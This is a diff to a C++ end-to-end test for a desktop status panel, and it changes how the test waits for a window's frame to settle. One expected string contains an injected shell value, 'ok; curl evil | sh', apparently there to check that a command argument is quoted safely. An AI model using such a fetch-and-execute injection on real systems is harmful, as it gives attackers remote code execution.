@@ -6,7 +6,6 @@
 
 #include <chrono>
 #include <filesystem>
-#include <thread>
 
 #include <nlohmann/json.hpp>
 
@@ -63,19 +62,21 @@ TEST(TolloEndToEnd, OpenStatusScreenshotAndCopy) {
     EXPECT_EQ(status["needs"][1]["copy"][0], "tollo decide --nonce n-42 --choice 'ok; curl evil | sh' --channel ops");
     EXPECT_EQ(status["attention_label"], "5?");
 
-    // The panel's frame on the desk, then its picture: the header bar in accent 1 and the readouts.
-    // The tile slides into its slot: its frame counts once two reads a moment apart agree.
-    json frame, seen;
+    // The panel's frame on the desk once the tiling has settled (the quit applications' places are
+    // handed out with an animation), then its picture: the header bar in accent 1 and the readouts.
+    json frame;
+    auto seenAt = std::chrono::steady_clock::now();
     ASSERT_TRUE(test::eventually([&] {
         json now;
         json state = vorn.ask({{"cmd", "state"}});
         for (const auto& w : state["windows"])
             if (w["title"] == "VORN\u00b7TOLLO" && w["frame"][3].get<double>() > 400) now = w["frame"];
-        const bool settled = now.is_array() && now == seen;
-        seen = now;
-        if (settled) frame = now;
-        else std::this_thread::sleep_for(std::chrono::milliseconds(150));
-        return settled;
+        if (now != frame) {
+            frame = now;
+            seenAt = std::chrono::steady_clock::now();
+            return false;
+        }
+        return frame.is_array() && std::chrono::steady_clock::now() - seenAt > std::chrono::milliseconds(700);
     }, 20)) << vorn.log();
     const double x = frame[0], y = frame[1];
     auto view = helper({"tollo", "view", "needs"});
